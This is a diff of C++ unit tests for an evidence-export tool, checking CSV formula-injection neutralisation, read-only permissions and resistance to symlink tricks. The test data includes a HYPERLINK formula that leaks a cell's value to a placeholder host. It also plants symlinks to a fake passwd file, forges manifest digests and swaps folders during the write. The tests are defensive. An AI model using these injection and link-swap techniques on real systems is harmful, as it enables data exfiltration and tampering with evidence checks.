@@ -11,8 +11,10 @@
 
 #include "evidence/evidence.h"
 #include "platform/codepage.h"
+#include "platform/files.h"
 #include "tests/admin/admin_run.h"
 #include "tests/support/temp_dir.h"
+#include "utility/text.h"
 
 namespace vantor {
 namespace {
@@ -273,10 +275,12 @@ TEST_F(EvidenceExport, AnyChangeStopsItVerifying) {
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.what);
+        TempDir::unseal(out_);
         fs::remove_all(out_);
         fs::remove(dir_.path() / "moved.bmp");
         ASSERT_TRUE(export_evidence(".\\export", rows(), info()).ok);
         ASSERT_TRUE(verify_evidence(out_.string()).ok);
+        TempDir::unseal(out_);
         c.change(out_);
         const EvidenceCheck check = verify_evidence(out_.string());
         EXPECT_FALSE(check.ok);
@@ -314,6 +318,7 @@ TEST_F(EvidenceExport, RefusesAFolderThatIsNotNewAndEmpty) {
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.what);
+        TempDir::unseal(out_);
         fs::remove_all(out_);
         c.plant();
         const auto before = fs::exists(out_) && fs::is_directory(out_)
@@ -353,6 +358,149 @@ TEST_F(EvidenceExport, APhotoLinkIsNotFollowed) {
     EXPECT_FALSE(check.ok);
     ASSERT_FALSE(check.problems.empty());
     EXPECT_NE(check.problems[0].find("a symbolic link, not followed"), std::string::npos);
+}
+
+// A text from the message, the database or the operator that a spreadsheet would run as a
+// formula gets a leading "'" in the CSV; the page keeps it exactly and says so.
+TEST_F(EvidenceExport, CsvCellsThatASpreadsheetWouldRunAreNeutralised) {
+    const std::vector<std::pair<std::string, std::string>> cases = {
+        {"=HYPERLINK(\"http://x.example/?\"&G2,\"open\")",
+         "'=HYPERLINK(\"http://x.example/?\"&G2,\"open\")"},
+        {"+86 110", "'+86 110"},
+        {"-1+1", "'-1+1"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"a=b", "a=b"},
+        {"'quoted", "'quoted"},
+        {"", ""},
+    };
+    std::vector<EvidenceRow> many;
+    for (const auto& [text, cell] : cases) {
+        EvidenceRow r = rows()[5];
+        r.memo = text;
+        r.record.name = text;
+        many.push_back(r);
+    }
+    ASSERT_TRUE(export_evidence(".\\export", many, info()).ok);
+    const auto records = parse_csv(TempDir::read(out_ / "records.csv").substr(3));
+    ASSERT_EQ(records.size(), cases.size() + 1);
+    const std::string html = TempDir::read(out_ / "index.html");
+    for (std::size_t i = 0; i < cases.size(); ++i) {
+        SCOPED_TRACE(cases[i].first);
+        EXPECT_EQ(records[i + 1][1], cases[i].second);  // name
+        EXPECT_EQ(records[i + 1][20], cases[i].second); // memo
+        EXPECT_NE(html.find("<td>" + html_escape(cases[i].first) + "</td>"), std::string::npos);
+    }
+    EXPECT_EQ(records[1][6], "440404199404044567") << "other cells as they are";
+    EXPECT_NE(html.find("records.csv 中以 =、+、-、@、制表符或回车开头的单元格前加了一个单引号"),
+              std::string::npos);
+    EXPECT_TRUE(verify_evidence(out_.string()).ok);
+}
+
+// An export is read-only once written (files 0440, folders 0550); it still verifies, and a
+// second export under its name is refused.
+TEST_F(EvidenceExport, AnExportIsLeftReadOnlyAndStillVerifies) {
+    ASSERT_TRUE(export_evidence(".\\export", rows(), info()).ok);
+    const auto mode = [](const fs::path& path) {
+        return static_cast<unsigned>(fs::symlink_status(path).permissions());
+    };
+    EXPECT_EQ(mode(out_), 0550u);
+    EXPECT_EQ(mode(out_ / "photos"), 0550u);
+    int files = 0;
+    for (const auto& entry : fs::recursive_directory_iterator(out_)) {
+        if (entry.is_regular_file()) {
+            EXPECT_EQ(mode(entry.path()), 0440u) << entry.path();
+            ++files;
+        }
+    }
+    EXPECT_EQ(files, 6);
+    EXPECT_TRUE(verify_evidence(out_.string()).ok);
+    const test::AdminResult admin = test::run_admin("verify-export " + test::shell_quoted(out_));
+    EXPECT_EQ(admin.status, 0) << admin.out;
+
+    const std::string before = TempDir::read(out_ / "SHA256SUMS");
+    const EvidenceResult again = export_evidence(".\\export", rows(), info());
+    EXPECT_FALSE(again.ok);
+    EXPECT_NE(again.message.find(gbk("不是空目录")), std::string::npos)
+        << gbk_to_utf8(again.message);
+    EXPECT_EQ(TempDir::read(out_ / "SHA256SUMS"), before);
+}
+
+// A link planted as a folder of the export is reported and never read through, however the
+// manifest names what lies behind it.
+TEST_F(EvidenceExport, ALinkPlantedMidPathIsReportedAndNotRead) {
+    const std::string secret = dir_.write("private/passwd", "root:x:0:0::/root:/bin/sh\n");
+    for (const bool openat2 : {true, false}) {
+        SCOPED_TRACE(openat2 ? "openat2" : "openat");
+        TempDir::unseal(out_);
+        fs::remove_all(out_);
+        ASSERT_TRUE(export_evidence(".\\export", rows(), info()).ok);
+        TempDir::unseal(out_);
+        // photos -> private/, and the manifest made to name private/passwd's true digest: a
+        // check that followed the link would read it and call the folder verified.
+        fs::rename(out_ / "photos", dir_.path() / "photos-aside");
+        fs::create_directory_symlink(dir_.path() / "private", out_ / "photos");
+        std::string sums;
+        for (const std::string& line : split(TempDir::read(out_ / "SHA256SUMS"), "\n", false)) {
+            if (line.find("  photos/") == std::string::npos) {
+                sums += line + "\n";
+            }
+        }
+        sums += sha256_hex(TempDir::read(secret)) + "  photos/passwd\n";
+        dir_.write("export/SHA256SUMS", sums);
+
+        set_openat2_enabled(openat2);
+        const EvidenceCheck check = verify_evidence(out_.string());
+        set_openat2_enabled(true);
+        EXPECT_FALSE(check.ok);
+        EXPECT_EQ(check.files, 2); // records.csv and index.html
+        const std::vector<std::string> expected = {"photos/passwd: a symbolic link, not followed",
+                                                   "photos: a symbolic link, not in the manifest"};
+        EXPECT_EQ(check.problems, expected);
+        fs::remove(out_ / "photos");
+        fs::rename(dir_.path() / "photos-aside", out_ / "photos");
+    }
+    fs::remove(out_ / "photos/220202199202022345-2.bmp"); // a file of the manifest, not the link's
+    fs::create_directory_symlink(dir_.path() / "private", out_ / "photos" / "inner");
+    const test::AdminResult admin = test::run_admin("verify-export " + test::shell_quoted(out_));
+    EXPECT_EQ(admin.status, 1) << admin.out;
+    EXPECT_NE(admin.out.find("photos/inner: a symbolic link, not in the manifest"),
+              std::string::npos)
+        << admin.out;
+}
+
+// The export's folders swapped for a link while it writes (a test hook stands for the other
+// account, at the moment each is open): nothing reaches the link's target, and the export says
+// its files are not where they were asked for.
+TEST_F(EvidenceExport, AFolderSwappedForALinkDuringTheExportRedirectsNothing) {
+    const fs::path elsewhere = dir_.path() / "elsewhere";
+    fs::create_directory(elsewhere);
+    for (const std::string step : {"folder", "photos"}) {
+        SCOPED_TRACE(step);
+        const fs::path swapped = step == "folder" ? out_ : out_ / "photos";
+        const fs::path aside = dir_.path() / ("aside-" + step);
+        set_evidence_step_hook([&](std::string_view at) {
+            if (at == step) {
+                fs::rename(swapped, aside);
+                fs::create_directory_symlink(elsewhere, swapped);
+            }
+        });
+        const EvidenceResult result = export_evidence(".\\export", rows(), info());
+        set_evidence_step_hook({});
+        EXPECT_FALSE(result.ok);
+        EXPECT_NE(result.message.find(gbk("被移走或替换")), std::string::npos)
+            << gbk_to_utf8(result.message);
+        EXPECT_TRUE(fs::is_empty(elsewhere));
+        EXPECT_TRUE(fs::is_symlink(swapped));
+        EXPECT_EQ(TempDir::read(aside / (step == "folder" ? "photos/110101199001011234.jpg"
+                                                          : "110101199001011234.jpg")),
+                  photo_a_)
+            << "the files went where the descriptor led";
+        fs::remove(swapped);
+        TempDir::unseal(out_);
+        fs::remove_all(out_);
+    }
 }
 
 } // namespace
